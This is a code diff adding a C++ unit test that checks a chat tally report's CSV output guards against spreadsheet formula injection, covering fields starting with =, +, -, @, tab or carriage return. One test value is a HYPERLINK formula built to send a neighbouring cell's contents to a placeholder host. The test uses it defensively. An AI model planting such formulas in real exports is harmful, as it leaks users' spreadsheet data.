@@ -131,3 +131,38 @@ TEST(TallyTable, FieldsWithCommasQuotesOrLineBreaksAreQuoted)
                                            u"plain 'name',4,0,0,4,",
                                        }));
 }
+
+// Anyone in the chat chooses what a name or an item says, and a spreadsheet runs a field that
+// begins like a formula: such a field is written as text behind a "'", quoted. Raw fields, for
+// scripts, keep every field as it is. Numbers, negative ones included, are never touched.
+TEST(TallyTable, FieldsThatLookLikeFormulasAreGuarded)
+{
+    const struct {
+        std::u16string field;
+        std::u16string guarded; // as the report writes it, its "," included
+        std::u16string raw;
+    } fields[] = {
+        { u"=HYPERLINK(\"http://x/?\"&B2,\"확인\")", u"\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"확인\"\")\",",
+            u"\"=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"확인\"\")\"," },
+        { u"+1", u"\"'+1\",", u"+1," },
+        { u"-2+3", u"\"'-2+3\",", u"-2+3," },
+        { u"@SUM(A1)", u"\"'@SUM(A1)\",", u"@SUM(A1)," },
+        { u"\t=1", u"\"'\t=1\",", u"\t=1," },
+        { u"\r=1", u"\"'\r=1\",", u"\"\r=1\"," },
+        { u"a=b", u"a=b,", u"a=b," },
+        { u" =1", u" =1,", u" =1," },
+        { u"'=1", u"'=1,", u"'=1," },
+        { u"", u",", u"," },
+    };
+    for (const auto& field : fields) {
+        SCOPED_TRACE(toUtf8(field.field));
+        TallyTable table;
+        table.credit(table.findOrAddName(field.field), table.findOrAddItem(field.field), -5);
+        table.credit(table.findOrAddName(u"Mina"), 0, 7);
+        EXPECT_EQ(buildReportLines(table), (Lines { u"NICK," + field.guarded + u"SUM,", u"Mina,7,7," }));
+        table.credit(0, 0, 10);
+        EXPECT_EQ(buildReportLines(table, ReportFields::Raw),
+            (Lines { u"NICK," + field.raw + u"SUM,", field.raw + u"5,5,", u"Mina,7,7," }));
+        EXPECT_EQ(buildReportLines(table)[1], field.guarded + u"5,5,");
+    }
+}
